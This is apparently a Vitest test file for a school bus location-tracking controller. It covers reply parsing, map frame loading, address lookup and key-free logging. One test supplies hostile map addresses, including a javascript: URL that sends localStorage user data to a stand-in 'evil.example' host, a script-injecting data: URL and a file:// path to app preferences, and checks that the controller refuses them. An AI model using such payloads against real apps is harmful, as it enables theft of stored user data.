/*
 * Checks how a location reply is parsed and how the live map lookup loads a web frame, stores
 * position and address, and ends, using a faked server, geocoder and frame. Each lookup test makes
 * its own controller, hands it vehicle values and a frame factory, and compares the store with the
 * expected end state. The factory keeps the delegate it receives, so a test can play the web
 * view's navigation and progress events itself. The geocoder's answer sits in one shared object
 * that is reset before each test.
 */
import type { NavigationDelegate, WebFrame } from '../platform/webview';
import { deferred, fakeSchool, type ScriptAnswer } from '../test/fake_school';
import { firstFix, HIDE_HEADER_SCRIPT, LocationTrackingController } from './location_tracking_controller';

const places = vi.hoisted(() => ({ list: [] as unknown[], fail: false }));
vi.mock('../platform/geocoder', () => ({
  // Reads the shared object at call time, so a test can change the outcome between two lookups.
  // Being async, the throw reaches the caller as a rejected promise.
  placesAt: async () => {
    if (places.fail) throw new Error('no geocoder');
    return places.list;
  },
}));

const KEY = 'trk-secret-42';
/**
 * The key is placed both in its own member and inside the map address, so the log check notices
 * either of them being written out. The vehicle id is part of the map address, which lets tests
 * tell two pages apart.
 */
const values = (vehicleId = 'V1') => ({
  baseUrl: 'https://track.example.com/',
  locationKey: 'api/location',
  apiKey: KEY,
  vehicleId,
  mapUrl: `https://track.example.com/live/${vehicleId}?token=${KEY}`,
});

function fakeFrame() {
  // Every frame is recorded with its delegate when it is made, so an empty array proves that no
  // frame was created at all.
  const made: { frame: WebFrame & { scripts: string[]; loaded: string[] }; delegate: NavigationDelegate }[] =
    [];
  const make = (delegate: NavigationDelegate) => {
    const frame = {
      scripts: [] as string[],
      loaded: [] as string[],
      load(url: string) {
        this.loaded.push(url);
      },
      runStartCall: () => undefined,
      runScript(code: string) {
        this.scripts.push(code);
      },
      setVisible: () => undefined,
      dispose: () => undefined,
    };
    made.push({ frame, delegate });
    // The very object stored in made is returned, which allows identity checks against
    // webViewController.
    return frame;
  };
  return { made, make };
}

beforeEach(() => {
  places.list = [];
  places.fail = false;
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => {
  vi.unstubAllGlobals();
  vi.restoreAllMocks();
});

describe('firstFix', () => {
  // Two kinds of missing position are told apart: undefined when there is no row, null when a row
  // exists but its location is not two numbers. Latitude comes first, so "1.5 -2.25" gives 1.5 and
  // -2.25. Missing or null speed, ignition and time become 0, false and the empty text.
  it.each([
    ['no data', undefined, undefined],
    ['an empty list', [], undefined],
    [
      'two numbers',
      [{ location: '9.93 76.26' }],
      { location: { latitude: 9.93, longitude: 76.26 }, speed: 0, ignition: false, time: '' },
    ],
    [
      'all members',
      [{ location: '1.5 -2.25', speed: 40, ignition: true, time: '08:10' }],
      { location: { latitude: 1.5, longitude: -2.25 }, speed: 40, ignition: true, time: '08:10' },
    ],
    [
      'nulls',
      [{ location: '1 2', speed: null, ignition: null, time: null }],
      { location: { latitude: 1, longitude: 2 }, speed: 0, ignition: false, time: '' },
    ],
    ['a single number', [{ location: '9.93' }], null],
    ['words', [{ location: 'north east' }], null],
    ['no location', [{ speed: 3 }], null],
    ['a row that is not an object', ['9 7'], null],
  ])('%s', (_, data, expected) => {
    expect(firstFix(data)).toEqual(expected);
  });
});

describe('the live map lookup', () => {
  it('loads the map page, hides its header on progress and keeps the position, never logging key or reply', async () => {
    places.list = [{ locality: 'Kochi', administrativeArea: 'Kerala', countryName: 'India' }];
    const calls = fakeSchool({
      'https://track.example.com/api/location': () => ({
        body: { data: [{ location: '9.93 76.26', speed: 12.5, ignition: true, time: '08:10' }] },
      }),
    });
    const c = new LocationTrackingController();
    const { made, make } = fakeFrame();
    // Not awaited yet, so the busy flag and the frame can be checked while the lookup is still
    // open.
    const done = c.initialfetchBusLocationforiframe(values(), make);
    expect(c.store.getState().isLoading).toBe(true);
    // The frame already exists before the reply arrives: the map does not wait for the position.
    const [{ frame, delegate }] = made as [(typeof made)[0]];
    expect(frame.loaded).toEqual([values().mapUrl]);
    expect(c.webViewController).toBe(frame);
    // Every navigation is allowed, and every progress report runs the script.
    expect(delegate.blockedPrefix).toBe('');
    expect(delegate.onNavigationRequest('https://elsewhere.example.org/')).toBe('navigate');
    delegate.onProgress(10);
    delegate.onProgress(80);
    expect(frame.scripts).toEqual([HIDE_HEADER_SCRIPT, HIDE_HEADER_SCRIPT]);
    await done;
    expect(calls[0]!.json).toEqual({ apikey: KEY, vehicle_id: 'V1' });
    // The address joins locality, administrative area and country with commas. previousLocation
    // stays null because this is the first position.
    expect(c.store.getState()).toMatchObject({
      isLoading: false,
      busLocation: { latitude: 9.93, longitude: 76.26 },
      previousLocation: null,
      busSpeed: 12.5,
      ignitionOn: true,
      locationTime: '08:10',
      busAddress: 'Kochi, Kerala, India',
    });
    // Both page events are fired before the log is collected, so whatever they write is checked
    // too.
    delegate.onPageStarted(values().mapUrl);
    delegate.onPageFinished(values().mapUrl);
    // Turning all calls into one text also finds values nested inside logged objects.
    const logged = JSON.stringify(vi.mocked(console.log).mock.calls);
    for (const secret of [KEY, '9.93', '76.26', 'Kochi']) expect(logged).not.toContain(secret);
  });

  it.each([
    ['a refusal', { status: 401, body: { data: [{ location: '1 2' }] } }],
    ['an empty list', { body: { data: [] } }],
    ['a position that is not two numbers', { body: { data: [{ location: '12.5' }] } }],
    ['a reply that is not JSON', { body: '<html>' }],
  ])('%s ends the loading and stores nothing', async (_, answer) => {
    fakeSchool({ 'https://track.example.com/api/location': () => answer as ScriptAnswer });
    const c = new LocationTrackingController();
    // The promise must resolve even when the lookup fails; a rejection would fail the test here.
    await c.initialfetchBusLocationforiframe(values(), fakeFrame().make);
    expect(c.store.getState()).toMatchObject({
      isLoading: false,
      busLocation: null,
      busSpeed: 0,
      busAddress: null,
    });
  });

  it('a geocoder failure or no place leaves the address unset', async () => {
    fakeSchool({
      'https://track.example.com/api/location': () => ({ body: { data: [{ location: '1 2' }] } }),
    });
    // The first pass makes the geocoder throw, the second returns the empty list set before the
    // test. A new controller per pass keeps the first result out of the second, and in both the
    // position itself is kept.
    for (const fail of [true, false]) {
      places.fail = fail;
      const c = new LocationTrackingController();
      await c.initialfetchBusLocationforiframe(values(), fakeFrame().make);
      expect(c.store.getState()).toMatchObject({ isLoading: false, busAddress: null });
      expect(c.store.getState().busLocation).not.toBeNull();
    }
  });

  it.each([
    'javascript:fetch("//evil.example/?"+localStorage.getItem("CapacitorStorage.user_id"))',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/data/app/shared_prefs/CapacitorStorage.xml',
    'blob:https://localhost/0b1c',
    '//track.example.com/live/V1',
    'track.example.com/live/V1',
  ])('a map address that is not a web address (%s) loads nothing and looks nothing up', async (mapUrl) => {
    const calls = fakeSchool({});
    const c = new LocationTrackingController();
    const { made, make } = fakeFrame();
    await c.initialfetchBusLocationforiframe({ ...values(), mapUrl }, make);
    expect(made).toEqual([]);
    expect(calls).toEqual([]);
    expect(c.webViewController).toBeNull();
    expect(c.store.getState()).toMatchObject({ isLoading: false, mapRefused: true });
    // Closing the page clears the refusal with the rest.
    c.clearPage(null);
    expect(c.store.getState().mapRefused).toBe(false);
  });

  it('a lookup address that is not a web address is not asked; the map still shows', async () => {
    const calls = fakeSchool({});
    const c = new LocationTrackingController();
    const { made, make } = fakeFrame();
    await c.initialfetchBusLocationforiframe({ ...values(), baseUrl: 'file:///sdcard/' }, make);
    // Only the lookup depends on the base address, so the map is loaded as usual and mapRefused,
    // which concerns the map address, stays false.
    expect(made[0]!.frame.loaded).toEqual([values().mapUrl]);
    expect(calls).toEqual([]);
    expect(c.store.getState()).toMatchObject({ isLoading: false, mapRefused: false, busLocation: null });
  });

  it('a page closed during its lookup lets no late reply into the next page', async () => {
    const first = deferred<ScriptAnswer>();
    fakeSchool({
      'https://track.example.com/api/location': (_, json) =>
        (json as { vehicle_id: string }).vehicle_id === 'V1'
          ? first.promise
          : new Promise<ScriptAnswer>(() => undefined),
    });
    const c = new LocationTrackingController();
    const a = fakeFrame();
    const lookupA = c.initialfetchBusLocationforiframe(values('V1'), a.make);
    // Closing with its own frame ends the loading at once, although the request for V1 is still
    // open.
    c.clearPage(a.made[0]!.frame);
    expect(c.store.getState().isLoading).toBe(false);
    const b = fakeFrame();
    // Deliberately not awaited: its reply never arrives, so waiting for it would hang the test.
    void c.initialfetchBusLocationforiframe(values('V2'), b.make);
    expect(b.made[0]!.frame.loaded).toEqual([values('V2').mapUrl]);
    first.resolve({ body: { data: [{ location: '5 6', speed: 9 }] } });
    await lookupA;
    // The late reply must neither store position 5 6 or speed 9 nor clear the busy flag, which now
    // belongs to V2's lookup.
    expect(c.store.getState()).toMatchObject({ isLoading: true, busLocation: null, busSpeed: 0 });
    // The first page closing late leaves the second page's lookup alone.
    c.clearPage(a.made[0]!.frame);
    expect(c.store.getState().isLoading).toBe(true);
    expect(c.webViewController).toBe(b.made[0]!.frame);
  });
});
